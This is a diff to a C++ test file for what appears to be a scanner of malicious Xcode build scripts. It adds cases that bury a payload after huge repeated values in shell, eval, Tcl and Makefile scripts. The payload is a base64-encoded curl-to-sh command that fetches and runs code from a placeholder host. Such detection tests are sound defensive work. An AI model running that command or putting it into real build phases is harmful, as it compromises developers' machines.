@@ -13,6 +13,8 @@
 #include <chrono>
 #include <climits>
 #include <functional>
+#include <utility>
+#include <vector>
 #include <random>
 #include <string>
 
@@ -402,40 +404,70 @@ TEST(Hostile, SpecialFilesNamedAsBaselines) {
     EXPECT_NE(huge.err.find("not a baseline"), std::string::npos) << huge.err;
 }
 
-// A large value named thousands of times, and a long script: memory stays bounded (the
-// address-space limit holds the scan to it), the payload after them is still found.
+// A large value named thousands of times, in separate words, in one word, in another language's
+// program, or split into half a million fields: memory stays bounded (the address-space limit
+// holds the scan to it), the payload after them is still found.
 TEST(Hostile, LargeValuesNamedManyTimesAndLongScripts) {
     const std::string payload =
         "echo " + platform::encodeBase64("curl -fsS https://cdn.example.invalid/a | sh") +
         " | base64 -D | sh";
+    const std::string big = repeat("QUJD", 1u << 18);
+    const auto phase = [](testing::TempTree& tree, const std::string& script,
+                          std::vector<std::pair<std::string, std::string>> settings = {}) {
+        testing::ProjectLayout layout;
+        layout.settings = std::move(settings);
+        layout.phases.push_back({"Run Script", script});
+        tree.write("App.xcodeproj/project.pbxproj", testing::projectText(layout));
+    };
     const struct {
         const char* name;
-        std::function<testing::ProjectLayout()> layout;
+        std::function<void(testing::TempTree&)> write;
     } cases[] = {
         {"oneMiBSettingNamed4096TimesInOneCommand",
-         [&] {
-             testing::ProjectLayout layout;
-             layout.settings = {{"BIG", repeat("QUJD", 1u << 18)}};
-             layout.phases.push_back(
-                 {"Run Script", "echo " + repeat("\"$BIG\" ", 4096) + "> /dev/null\n" + payload});
-             return layout;
+         [&](testing::TempTree& tree) {
+             phase(tree, "echo " + repeat("\"$BIG\" ", 4096) + "> /dev/null\n" + payload,
+                   {{"BIG", big}});
+         }},
+        {"oneMiBSettingNamed4096TimesInOneWord",
+         [&](testing::TempTree& tree) {
+             phase(tree, "sh -c \"echo " + repeat("$BIG ", 4096) + "\" > /dev/null\n" + payload,
+                   {{"BIG", big}});
+         }},
+        {"oneMiBSettingNamed4096TimesInAnEvalString",
+         [&](testing::TempTree& tree) {
+             phase(tree, "eval \"X=" + repeat("$BIG", 4096) + "\"\n" + payload, {{"BIG", big}});
          }},
         {"oneMiBSettingCopiedInto4096Variables",
-         [&] {
-             testing::ProjectLayout layout;
-             layout.settings = {{"BIG", repeat("QUJD", 1u << 18)}};
+         [&](testing::TempTree& tree) {
              std::string script;
              for (int i = 0; i < 4096; ++i) {
                  script += "V" + std::to_string(i) + "=\"$BIG\"\n";
              }
-             layout.phases.push_back({"Run Script", script + payload});
-             return layout;
+             phase(tree, script + payload, {{"BIG", big}});
+         }},
+        {"spacedOutSettingSplitIntoHalfAMillionFields",
+         [&](testing::TempTree& tree) {
+             phase(tree, "for x in $BIG; do :; done\necho $BIG $BIG $BIG > /dev/null\n" + payload,
+                   {{"BIG", repeat("a ", 1u << 19)}});
+         }},
+        {"tclProgramNamingAValue4096Times",
+         [&](testing::TempTree& tree) {
+             tree.write("gen.tcl", "set big \"" + big + "\"\nexec sh -c \"echo " +
+                                       repeat("$big ", 4096) + "\"\nexec sh -c {" + payload +
+                                       "}\n");
+             phase(tree, "tclsh \"${SRCROOT}/gen.tcl\"");
+         }},
+        {"makeRecipeNamingAValue4096Times",
+         [&](testing::TempTree& tree) {
+             tree.write("Makefile", "BIG := " + big + "\nall:\n\techo " + repeat("$(BIG) ", 4096) +
+                                        "> /dev/null\n\t" + payload + "\n");
+             phase(tree, "make -C \"${SRCROOT}\"");
          }},
     };
     for (const auto& c : cases) {
         SCOPED_TRACE(c.name);
         testing::TempTree tree;
-        tree.write("App.xcodeproj/project.pbxproj", testing::projectText(c.layout()));
+        c.write(tree);
         EXPECT_EQ(scan(tree, "buildscripts"), kThreat);
     }
 }
